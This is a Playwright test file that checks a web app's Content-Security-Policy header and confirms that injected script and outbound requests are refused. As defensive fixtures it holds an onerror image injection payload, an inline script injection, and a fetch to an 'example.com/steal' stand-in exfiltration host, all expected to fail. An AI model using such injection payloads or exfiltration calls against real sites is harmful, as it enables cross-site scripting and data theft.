import { API, expect, HOME, resetServerBeforeEach, signIn, test, visiblePage } from './fixtures'

// The page's Content-Security-Policy: the app works under it, and markup that slipped past the sanitizer
// runs no script and reaches no other host.

resetServerBeforeEach()

test('the built page sends its policy and runs no injected script', async ({ page, request }) => {
  const violations: string[] = []
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) violations.push(m.text())
  })
  await signIn(page, request)
  const answer = await page.goto('/')
  const header = answer?.headers()['content-security-policy'] ?? ''
  expect(header).toContain("script-src 'self'")
  expect(header).toContain(API)
  // Beside the app's own origin, the API host of this build alone (its uploads are the media).
  const hosts = (name: string) =>
    (header.split('; ').find((d) => d.startsWith(name + ' ')) ?? '')
      .split(' ')
      .filter((s) => /^https?:/.test(s))
  for (const name of ['connect-src', 'img-src', 'media-src']) expect(hosts(name)).toEqual([API])
  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1)
  await expect(visiblePage(page)).toHaveAttribute('data-route', HOME)
  // The home tab's pictures come from the API host's uploads.
  await expect(visiblePage(page).getByRole('button', { name: '随想' })).toBeVisible()
  expect(violations).toEqual([])

  const ran = await page.evaluate(async () => {
    const w = window as unknown as Record<string, unknown>
    // Each injected script either runs (and sets __inj) or is refused by the policy: both are waited for.
    let injected: unknown = null
    let refused = 0
    await new Promise<void>((resolve) => {
      Object.defineProperty(w, '__inj', {
        configurable: true,
        get: () => injected,
        set: (v) => {
          injected = v
          resolve()
        },
      })
      document.addEventListener('securitypolicyviolation', (e) => {
        if (e.violatedDirective.startsWith('script-src') && ++refused === 2) resolve()
      })
      const box = document.createElement('div')
      box.innerHTML = '<img src="x" onerror="window.__inj = 1">'
      document.body.appendChild(box)
      const s = document.createElement('script')
      s.textContent = 'window.__inj = 2'
      document.body.appendChild(s)
    })
    let reached = true
    try {
      await fetch('https://example.com/steal', { mode: 'no-cors' })
    } catch {
      reached = false
    }
    return { injected, reached }
  })
  expect(ran).toEqual({ injected: null, reached: false })
})
